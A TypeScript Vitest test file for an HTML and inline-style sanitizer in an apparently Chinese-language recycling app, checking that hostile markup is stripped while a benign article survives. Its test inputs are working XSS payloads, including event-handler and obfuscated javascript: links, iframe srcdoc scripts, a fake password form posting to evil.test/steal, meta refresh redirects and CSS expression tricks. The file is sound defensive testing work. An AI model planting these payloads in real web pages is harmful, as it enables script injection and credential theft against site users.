import { describe, expect, it } from 'vitest'
import { filterStyle, sanitizeHtml } from './sanitize'

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml on hostile HTML', () => {
  it.each([
    ['an image error handler', '<img src="https://img.test/a.png" onerror="alert(1)">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>'],
    ['a javascript: link in disguise', '<a href=" JaVaScRiPt:alert(1)">点我</a><a href="java&#x09;script:alert(1)">点我</a>'],
    ['a script', '<p>前</p><script>alert(1)</script><p>后</p>'],
    ['a frame', '<iframe src="https://evil.test/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a form', '<form action="https://evil.test/steal"><input name="pwd" placeholder="请输入密码"><button>登录</button></form>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">看</a>'],
    ['an svg load handler', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">看</a>'],
    ['an event on a layout tag', '<div onclick="alert(1)" onmouseover="alert(2)">字</div>'],
    ['a javascript: picture', '<img src="javascript:alert(1)">'],
    ['a style element', '<style>body{display:none}</style><p>字</p>'],
    ['an object and an embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
    ['markup hidden in a comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ])('%s leaves nothing that runs or leaves the page', (_, html) => {
    const out = sanitizeHtml(html)
    expect(out).not.toMatch(/<(script|iframe|form|input|button|svg|style|object|embed|meta)\b/i)
    expect(out).not.toMatch(/\son\w+\s*=/i)
    expect(out).not.toMatch(/javascript:|vbscript:|data:/i)
    expect(out).not.toMatch(/srcdoc/i)
  })

  it('keeps the visible text of what it takes apart, but not the text of scripts and forms', () => {
    const box = parse('<p>前</p><script>alert("x")</script><form><button>登录</button></form><a href="javascript:void(0)">链接文字</a>')
    expect(box.textContent).toBe('前链接文字')
    expect(box.querySelector('a')?.hasAttribute('href')).toBe(false)
  })

  it('drops pictures without a web or site address, and addresses of another host written as //host', () => {
    const box = parse('<img src="data:image/png;base64,AAAA"><img src="//evil.test/x.png"><img src="/upload/a.png"><img src="https://img.test/b.png">')
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['/upload/a.png', 'https://img.test/b.png'])
  })

  it('keeps only safe declarations of an inline style', () => {
    const box = parse(
      '<p style="color: red; position: fixed; top: 0; background-image: url(https://evil.test/t.gif); font-size: 16px">字</p>' +
        '<div style="position:fixed;inset:0;z-index:9999">盖住</div>',
    )
    const [p, div] = [...box.children] as HTMLElement[]
    expect(p.getAttribute('style')).toBe('color: red; font-size: 16px')
    expect(div.hasAttribute('style')).toBe(false)
  })

  it.each([
    ['width: 100px; width: expression(alert(1))', 'width: 100px'],
    ['color: re\\64', ''],
    ['background-color: #fff; behavior: url(x.htc)', 'background-color: #fff'],
    ['font-family: "微软雅黑", sans-serif', 'font-family: "微软雅黑", sans-serif'],
    ['text-align:center;', 'text-align: center'],
  ])('style %j keeps %j', (style, kept) => {
    expect(filterStyle(style)).toBe(kept)
  })

  it('drops ids, classes and data attributes that could borrow the app’s own styles', () => {
    const box = parse('<div id="app" class="van-overlay" data-url="/pages/x">字</div>')
    const div = box.firstElementChild!
    expect(div.getAttributeNames()).toEqual([])
  })
})

describe('sanitizeHtml on a benign article', () => {
  const article = `
    <h2>回收须知</h2>
    <p style="text-align: center">请按<strong>分类</strong>投放。</p>
    <table border="1"><thead><tr><th>品类</th><th>单价</th></tr></thead>
      <tbody><tr><td>纸板</td><td colspan="1">0.80 元/kg</td></tr></tbody></table>
    <p><img src="https://img.test/guide.png" alt="示意图" width="600"></p>
    <p>详见 <a href="https://www.example.com/rules?id=1">回收规则</a></p>`

  it('keeps its heading, table, picture and link', () => {
    const box = parse(article)
    expect(box.querySelector('h2')?.textContent).toBe('回收须知')
    expect(box.querySelector('p')?.getAttribute('style')).toBe('text-align: center')
    expect([...box.querySelectorAll('td')].map((td) => td.textContent)).toEqual(['纸板', '0.80 元/kg'])
    expect(box.querySelector('td[colspan="1"]')).not.toBeNull()
    const img = box.querySelector('img')!
    expect([img.getAttribute('src'), img.getAttribute('alt'), img.getAttribute('width')]).toEqual(['https://img.test/guide.png', '示意图', '600'])
    const a = box.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://www.example.com/rules?id=1')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    expect(a.textContent).toBe('回收规则')
  })

  it.each([[undefined], [null], [42], ['']])('answers empty text for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})
